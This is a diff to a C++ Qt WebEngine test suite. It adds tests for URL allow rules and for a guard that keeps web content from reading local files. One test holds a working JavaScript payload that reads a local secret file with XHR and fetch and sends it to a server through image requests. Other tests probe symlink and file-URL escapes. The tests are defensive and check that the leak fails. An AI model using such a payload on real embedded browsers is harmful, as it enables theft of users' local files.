@@ -31,9 +31,11 @@
 #include <QTest>
 #include <QTextEdit>
 #include <QTimer>
+#include <QUuid>
 #include <QWebEngineLoadingInfo>
 #include <QWebEnginePage>
 #include <QWebEngineProfile>
+#include <QWebEngineSettings>
 #include <QWebEngineView>
 
 #include <gtest/gtest.h>
@@ -80,7 +82,16 @@ public:
         return {};
     }
 
+    bool AnyRequestHolds(const QByteArray& text) const {
+        for (const QByteArray& head : requests)
+            if (head.contains(text))
+                return true;
+        return false;
+    }
+
     QList<QByteArray> requests;
+    // Pages of a test's own, by path (the query aside).
+    QHash<QByteArray, QByteArray> pages;
 
 private:
     void Answer(QTcpSocket* socket, const QByteArray& head) {
@@ -89,7 +100,9 @@ private:
         if (path == "/silent")
             return;
         QByteArray status = "200 OK", body = "<html><body>plain</body></html>";
-        if (path == "/missing") {
+        if (const auto page = pages.constFind(path.left(path.indexOf('?'))); page != pages.constEnd()) {
+            body = *page;
+        } else if (path == "/missing") {
             status = "404 Not Found";
             body = "<html><body>not here</body></html>";
         } else if (path == "/page") {
@@ -540,6 +553,223 @@ TEST(WebControl, TheStartWaitIsBounded) {
     OxelWebControl quick(QStringLiteral("ControlWrapper"), nullptr);
     EXPECT_FALSE(quick.StartUrl().isValid());
     EXPECT_LT(clock.elapsed(), 1000);
+}
+
+TEST(WebSupport, AddressRules) {
+    apptest::SettingsSandbox sandbox;
+    const QString content = sandbox.InstallFolder(QStringLiteral("Content"));
+    QTemporaryDir outside;
+    for (const QString& path : {content + "/page.html", outside.filePath("secret.txt")}) {
+        QFile file(path);
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+    }
+    ASSERT_TRUE(QFile::link(outside.path(), content + "/linked"));
+    const QString contentUrl = QUrl::fromLocalFile(content).toString();
+    const std::pair<QString, bool> paneAddresses[] = {
+        {"https://example.invalid/page", true},
+        {"HTTP://127.0.0.1:8/", true},
+        {contentUrl + "/page.html", true},
+        {contentUrl + "/page.html?x=1#top", true},
+        {contentUrl + "/../" + QFileInfo(content).fileName() + "/page.html", true},
+        {contentUrl + "/missing.html", false},
+        {contentUrl + "/linked/secret.txt", false},
+        {contentUrl, false},
+        {QUrl::fromLocalFile(outside.filePath("secret.txt")).toString(), false},
+        {"file:///etc/hostname", false},
+        {"file://server" + content + "/page.html", false},
+        {"qrc:/qtwebchannel/qwebchannel.js", false},
+        {"data:text/html,<b>x</b>", false},
+        {"javascript:alert(1)", false},
+        {"about:blank", false},
+        {"lorvex-content://content/0", false},
+        {"ftp://example.invalid/", false},
+        {"http:relative", false},
+        {"", false},
+    };
+    for (const auto& [address, expected] : paneAddresses)
+        EXPECT_EQ(IsPaneAddress(QUrl(address)), expected) << address.toStdString();
+
+    const std::pair<const char*, bool> controlAddresses[] = {
+        {"https://example.invalid/control", true},
+        {"http://127.0.0.1:9/control", true},
+        {"http://127.8.0.1/", true},
+        {"http://LOCALHOST:9/", true},
+        {"http://[::1]:9/", true},
+        {"http://example.invalid/control", false},
+        {"http://127.0.0.1.example.invalid/", false},
+        {"http://localhost.example.invalid/", false},
+        {"http://10.0.0.1/", false},
+        {"ftp://127.0.0.1/", false},
+        {"file:///tmp/control.html", false},
+        {"https:control", false},
+    };
+    for (const auto& [address, expected] : controlAddresses)
+        EXPECT_EQ(IsAcceptableControlAddress(QUrl(QString::fromLatin1(address))), expected) << address;
+
+    // A refused address is no page at all: nothing loads and nothing is waited for.
+    FixtureServer server;
+    ConfigFile config("<config><webControlUrl>http://example.invalid/control</webControlUrl></config>");
+    QElapsedTimer clock;
+    clock.start();
+    OxelWebControl control(QStringLiteral("ControlWrapper"), nullptr);
+    EXPECT_FALSE(control.StartUrl().isValid());
+    EXPECT_LT(clock.elapsed(), 1000);
+}
+
+// A control page from a loopback server that hands its panes an attack: content that reads a local
+// file with XHR and fetch and sends what it read back to the server, under a file base address or
+// as a file page of its own.
+TEST(WebControl, PagesCannotReadLocalFiles) {
+    FixtureServer server;
+    QTemporaryDir folder;
+    const QByteArray secret = "lorvex-secret-" + QUuid::createUuid().toByteArray(QUuid::Id128);
+    {
+        QFile file(folder.filePath("secret.txt"));
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write(secret);
+    }
+    const QString secretUrl = QUrl::fromLocalFile(folder.filePath("secret.txt")).toString();
+    const QString attack =
+        QStringLiteral(
+            "<html><body><script>"
+            "var sent = []; function send(path) { var i = new Image(); i.src = '%1' + path; sent.push(i); }"
+            "var pending = 2; function done() { if (--pending === 0) send('/ran'); }"
+            "function leak(text) { if (text) send('/leak?' + encodeURIComponent(text)); }"
+            "try { var x = new XMLHttpRequest(); x.open('GET', '%2');"
+            "  x.onload = function () { leak(x.responseText); done(); }; x.onerror = done; x.send(); }"
+            "catch (e) { done(); }"
+            "try { fetch('%2').then(function (r) { return r.text(); }).then(leak).then(done, done); }"
+            "catch (e) { done(); }"
+            "</script></body></html>")
+            .arg(server.Url(QString()), secretUrl);
+    {
+        QFile file(folder.filePath("attack.html"));
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write(attack.toUtf8());
+    }
+    const QString base = QUrl::fromLocalFile(folder.path() + "/").toString();
+    server.pages["/control"] =
+        QStringLiteral(
+            "<html><head><script>"
+            "var how = new URLSearchParams(location.search).get('how');"
+            "var content = %1, base = %2, page = %3;"
+            "function attack(target) {"
+            "  if (how === 'content') target.SlotSetContent(content, 'text/html', base);"
+            "  if (how === 'base64') target.SlotSetContentBase64(btoa(content), 'text/html', base);"
+            "  if (how === 'large') target.SlotSetContent(content + '<!--' + 'x'.repeat(3 << 20) + '-->',"
+            "                                             'text/html', base);"
+            "  if (how === 'load') target.SlotLoadUrl(page);"
+            "}"
+            // Tells the server first: the attack may replace this page at once.
+            "function act(target) {"
+            "  var told = new Image(); told.onload = told.onerror = function () { attack(target); };"
+            "  told.src = '/acted';"
+            "}"
+            "function start() {"
+            "  if (location.search.indexOf('pane') < 0) { act(WebControlWrapper); return; }"
+            "  OxelApplication.SignalWebViewConstructed.connect(function (name, wrapper) { act(wrapper); });"
+            "}"
+            // The channel may be ready before this script runs.
+            "if (window.OxelApplication) start(); else window.addEventListener('oxelready', start);"
+            "</script></head><body></body></html>")
+            // The attack's own end tag must not end the page's script.
+            .arg(JavaScriptStringLiteral(attack).replace("</", "<\\/"), JavaScriptStringLiteral(base),
+                 JavaScriptStringLiteral(QUrl::fromLocalFile(folder.filePath("attack.html")).toString()))
+            .toUtf8();
+
+    struct Case {
+        const char* query;
+        bool runs; // the attack content shows (and could reach the server)
+    } cases[] = {
+        {"how=content", true},    {"how=base64&pane", true}, {"how=large", true},
+        {"how=large&pane", true}, {"how=load", false},       {"how=load&pane", false},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.query);
+        server.requests.clear();
+        ConfigFile config("<config><webControlUrl>" +
+                          server.Url("/control?" + QString::fromLatin1(c.query)).toHtmlEscaped().toUtf8() +
+                          "</webControlUrl></config>");
+        auto control = std::make_shared<OxelWebControl>(QStringLiteral("ControlWrapper"), nullptr);
+        ASSERT_TRUE(apptest::ChannelReady(*control));
+        WebViewWidget pane(control, QStringLiteral("home"), nullptr);
+        pane.resize(400, 300);
+        // The page's connection to the signal may still be on its way: announce until it acts.
+        const bool toPane = QByteArray(c.query).contains("pane");
+        for (int i = 0; i < 20 && server.Count("/acted") == 0; ++i) {
+            if (toPane)
+                control->NotifyWebViewConstructed(QStringLiteral("home"), pane.GetWebViewWrapper());
+            (void)QTest::qWaitFor([&] { return server.Count("/acted") > 0; }, 500);
+        }
+        ASSERT_GT(server.Count("/acted"), 0) << server.requests.join("\n").toStdString();
+        if (c.runs) {
+            QTRY_VERIFY_WITH_TIMEOUT(server.Count("/ran") > 0, 15000);
+        }
+        // What the content sent went before its last word; a refused page gets as long.
+        QTest::qWait(c.runs ? 500 : 3000);
+        EXPECT_FALSE(server.AnyRequestHolds(secret)) << "the secret reached the page's server";
+        EXPECT_EQ(server.Count("/leak"), 0);
+        if (!c.runs) {
+            EXPECT_EQ(server.Count("/ran"), 0) << "a page loaded a file outside the web content";
+        }
+    }
+}
+
+// What the web content and the control page's own content need still works: content with a web
+// base keeps it, content with any other base runs at the content scheme, large content arrives
+// whole, and the wrappers load web pages and the installed content's files.
+TEST(WebViewWidget, APagesOwnContentStillLoads) {
+    ControlFixture fixture;
+    ASSERT_TRUE(fixture.Ready());
+    FixtureServer server;
+    const QString content = fixture.sandbox.InstallFolder(QStringLiteral("Content"));
+    {
+        QFile file(content + "/page.html");
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write("<html><head><title>installed</title></head><body></body></html>");
+    }
+    WebViewWidget pane(fixture.control, QStringLiteral("home"), nullptr);
+    pane.resize(400, 300);
+    QObject* wrapper = pane.GetWebViewWrapper();
+    QWebEnginePage* page = pane.View()->page();
+    const QByteArray padding(3 << 20, 'x');
+    const QString large = "<html><body><p id='p'>" + QString::fromLatin1(padding) +
+                          "</p><script>document.title = 'large ' + "
+                          "document.getElementById('p').textContent.length;</script></body></html>";
+
+    struct Case {
+        const char* slot;
+        QString argument;
+        QString base;
+        QString title;
+        QString protocol;
+    } cases[] = {
+        {"SlotSetContent", "<title>web</title><img src='asset.png'>", server.Url("/dir/"), "web", "http:"},
+        {"SlotSetContent", "<title>own</title>", "file:///", "own", "lorvex-content:"},
+        {"SlotSetContentBase64", QString::fromLatin1(QByteArray("<title>coded</title>").toBase64()), "",
+         "coded", "lorvex-content:"},
+        {"SlotSetContent", large, "", "large " + QString::number(padding.size()), "lorvex-content:"},
+        {"SlotLoadUrl", server.Url("/next"), "", "", "http:"},
+        {"SlotLoadUrl", QUrl::fromLocalFile(content + "/page.html").toString(), "", "installed", "file:"},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.title.isEmpty() ? c.argument.toStdString() : c.title.toStdString());
+        QSignalSpy finished(wrapper, SIGNAL(SignalFinishedLoading(bool)));
+        if (QByteArray(c.slot) == "SlotLoadUrl")
+            QMetaObject::invokeMethod(wrapper, c.slot, Q_ARG(QString, c.argument));
+        else
+            QMetaObject::invokeMethod(wrapper, c.slot, Q_ARG(QString, c.argument),
+                                      Q_ARG(QString, "text/html"), Q_ARG(QString, c.base));
+        ASSERT_TRUE(finished.wait(15000));
+        EXPECT_TRUE(finished.at(0).at(0).toBool());
+        QTRY_COMPARE_WITH_TIMEOUT(Evaluate(page, "document.title").toString(), c.title, 5000);
+        EXPECT_EQ(Evaluate(page, "location.protocol").toString(), c.protocol);
+        // Only the installed content's own pages may read files of their folder.
+        EXPECT_EQ(page->settings()->testAttribute(QWebEngineSettings::LocalContentCanAccessFileUrls),
+                  c.protocol == "file:");
+    }
+    // The web base address placed the content's picture on its server.
+    EXPECT_EQ(server.Count("/dir/asset.png"), 1);
 }
 
 namespace {
